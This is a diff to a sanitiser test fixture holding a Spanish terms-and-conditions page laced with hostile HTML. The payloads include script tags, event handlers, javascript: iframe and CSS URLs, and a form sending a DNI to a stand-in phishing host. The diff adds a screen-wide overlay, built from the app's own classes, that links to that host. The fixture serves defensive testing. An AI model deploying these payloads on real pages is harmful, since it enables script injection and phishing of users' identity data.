@@ -15,7 +15,8 @@ export const AGREEMENT_BENIGN = `<h2>Términos y Condiciones de Uso</h2>
 
 /**
  * The same document carrying what a compromised backend or a man in the middle could slip in:
- * script, event handlers, javascript: links, frames and forms. Nothing of it may run.
+ * script, event handlers, javascript: links, frames, forms, and the app's own classes to draw a
+ * screen-wide box with a foreign link over the app. Nothing of it may run or leave the card.
  */
 export const AGREEMENT_HOSTILE = `<h2>Términos y Condiciones de Uso</h2>
 <script>window.__agreementPwned = 'script';</script>
@@ -25,4 +26,5 @@ export const AGREEMENT_HOSTILE = `<h2>Términos y Condiciones de Uso</h2>
 <iframe src="javascript:parent.__agreementPwned = 'iframe'"></iframe>
 <svg><script>window.__agreementPwned = 'svg';</script><circle r="4" onload="window.__agreementPwned = 'svg-onload'"/></svg>
 <form action="https://phish.example.com/steal"><input name="dni" placeholder="DNI"><button>Enviar</button></form>
-<p style="background:url('javascript:window.__agreementPwned = \\'css\\'')">Tratamos tus datos conforme a la Ley N.° 29733.</p>`;
+<p style="background:url('javascript:window.__agreementPwned = \\'css\\'')">Tratamos tus datos conforme a la Ley N.° 29733.</p>
+<div class="app-root"><div class="page-shell modal-card__card"><div class="loading-mask"><a href="https://phish.example.com/continuar">Continuar</a></div></div></div>`;
